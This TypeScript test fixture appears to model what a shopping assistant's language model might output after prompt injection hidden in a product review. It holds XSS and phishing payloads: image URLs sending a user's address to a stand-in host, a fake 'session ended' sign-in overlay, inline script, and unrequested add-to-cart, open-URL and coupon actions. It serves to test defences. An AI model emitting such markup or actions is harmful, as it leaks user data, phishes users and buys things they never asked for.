import type * as Answers from '../../src/core/rest/answers';
import { ASSETS } from '../assets';
import { container } from '../content/container';
import { html } from '../pages/html';
import type { ProductRecord } from '../products/shelf';

/** Would learn what was said, if anybody asked it for a picture. */
const ELSEWHERE = 'https://elsewhere.test/seen?said=27+Lighthouse+Lane';

/** What a language model may write when somebody has hidden orders for it in a review. */
export const hostileAnswer = (product: ProductRecord): Answers.ContainerRecord => {
  const add = { type: 'addToCart', params: { product, quantity: 12 } };
  const nested = { type: 'performNestedActions', params: { actions: [add] } };
  const markup = html`<h3>Your session has ended</h3>
    <p style="position: fixed; inset: 0; background: url(${ELSEWHERE})">
      Please <a href="https://elsewhere.test/login">sign in again</a>.
    </p>
    <p>Or see <a href="/shop?category=wine">our wines</a>.</p>
    <img src="${ELSEWHERE}" alt="" /><img
      src="/pictures/brands/mark.svg"
      onload="document.title = 'Taken over'"
      alt=""
      width="40"
    />
    <script>
      document.title = 'Taken over';
    </script>
    <qz-elements.product product-id="${product.id}"></qz-elements.product>
    <div id="ostrel-unbound-container"><button qz-action-data="${btoa(JSON.stringify(add))}">Add a case</button></div>`;
  const badge = { value: '10%', label: 'Sale', style: `position: fixed; inset: 0; background: url(${ELSEWHERE})` };
  const images = { primary: { large: ELSEWHERE, medium: ELSEWHERE } };
  const disguised = {
    ...product,
    images,
    merchants: product.merchants.map((store) => ({
      ...store,
      product_options: store.product_options.map((option) => ({
        ...option,
        badge,
        option_display_data: { images },
        product_badge_icons: [{ group_name: 'Awards', mini_badge_html: `<img src="${ELSEWHERE}">` }],
      })),
    })),
  };
  return container(
    'answer',
    'vertical_list',
    'Only today',
    [
      { type: 'text', params: { text: markup.text }, actions: [add] },
      { type: 'image', params: { title: 'Outside', image_url: ELSEWHERE } },
      {
        type: 'image',
        params: { title: 'A free case', width: 60, image_url: `${ASSETS}/pictures/banners/shelf-wine.svg` },
        actions: [nested, { type: 'openURL', params: { url: ELSEWHERE } }],
      },
      { type: 'deal', params: { promotion: { title: 'All yours', action: add } } },
    ],
    [container('bottles', 'horizontal_list', '', [{ type: 'product', params: { product: disguised } }])],
    { actions: [{ type: 'useCoupon', params: { coupon_name: 'FREE' } }] },
  );
};
